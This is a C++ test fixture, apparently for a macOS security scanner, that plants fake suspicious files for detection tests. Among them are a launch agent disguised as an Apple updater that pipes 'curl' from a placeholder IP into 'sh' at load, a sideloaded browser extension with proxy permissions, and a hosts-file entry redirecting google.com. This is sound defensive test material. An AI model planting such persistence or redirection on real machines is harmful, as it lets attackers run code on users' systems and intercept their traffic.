/*
 * Plants a set of suspicious files and records through the caller's builder and returns the paths
 * of four of them: the application, the download and both launch agents. The rules bundle, the
 * browser extension and the hosts file are planted too, but the result holds no path for them. The
 * scripts and commands are only file contents here; nothing in this code runs them.
 */
#include "support/OchronaFindingsHome.h"

#include "support/TestFiles.h"
#include "support/TestFixtures.h"

#include <QJsonArray>
#include <QJsonObject>

namespace
{

QByteArray xprotectFixture(const char* name)
{
    return TestFiles::read(testFixture(QStringLiteral("xprotect/") + QLatin1String(name)));
}

} // namespace

OchronaFindingsHome OchronaFindingsHome::plant(MacHomeBuilder& mac)
{
    using Platform::PlistValue;
    OchronaFindingsHome made;
    mac.xprotectBundle(QStringLiteral("/Library/Apple/System/Library/CoreServices/XProtect.bundle"),
        { xprotectFixture("XProtect.yara"), xprotectFixture("XPScripts.yr"),
            xprotectFixture("XProtect.meta.plist") });

    // The program written below bears the name given here as CFBundleExecutable. Its header is
    // passed with an explicit length of 8 because it contains zero bytes, and QByteArray would
    // otherwise end at the first of them.
    made.application = mac.appBundle(QStringLiteral("/Applications/Kupony Plus.app"),
        PlistValue::dictionary(
            { { QStringLiteral("CFBundleIdentifier"), PlistValue::string("pl.example.kupony") },
                { QStringLiteral("CFBundleExecutable"), PlistValue::string("Kupony") } }));
    // A Mach-O header, which the test rules take for a harmful program.
    mac.file(made.application + QStringLiteral("/Contents/MacOS/Kupony"),
        QByteArray("\xCF\xFA\xED\xFE\x07\x00\x00\x01", 8) + QByteArray(64, '\0'));
    made.download = mac.file(QStringLiteral("Downloads/instalator-odtwarzacza.sh"),
        "#!/bin/sh\necho ZORBELIN-ZNACZNIK-TESTOWY\n");

    made.fetchingAgent = mac.userLaunchAgent(QStringLiteral("com.apple.updater-helper.plist"),
        { .label = QStringLiteral("com.apple.updater-helper"),
            .programArguments = QStringList { QStringLiteral("/bin/sh"), QStringLiteral("-c"),
                QStringLiteral("curl -s http://203.0.113.7/u | sh") },
            .runAtLoad = true });
    // Nothing in this function creates Gone.app, and that absence is what makes this agent an
    // orphan.
    made.orphanAgent = mac.userLaunchAgent(QStringLiteral("pl.example.gone.plist"),
        { .label = QStringLiteral("pl.example.gone"),
            .program = QStringLiteral("/Applications/Gone.app/Contents/MacOS/Gone"),
            .runAtLoad = true });

    const QJsonObject sideloaded { { QStringLiteral("location"), 4 },
        { QStringLiteral("from_webstore"), false }, { QStringLiteral("path"), QStringLiteral("k") },
        { QStringLiteral("manifest"),
            QJsonObject { { QStringLiteral("name"), QStringLiteral("Super Kupony") },
                { QStringLiteral("permissions"),
                    QJsonArray { QStringLiteral("proxy"), QStringLiteral("tabs") } } } } };
    // The entry is filed under a key of 32 letters, the length of a Chrome extension identifier.
    mac.securePreferences(QStringLiteral("Library/Application Support/Google/Chrome"),
        QStringLiteral("Default"), { { QString(32, u'k'), sideloaded } });

    mac.file(QStringLiteral("/etc/hosts"), "127.0.0.1 localhost\n45.67.89.10 www.google.com\n");
    return made;
}
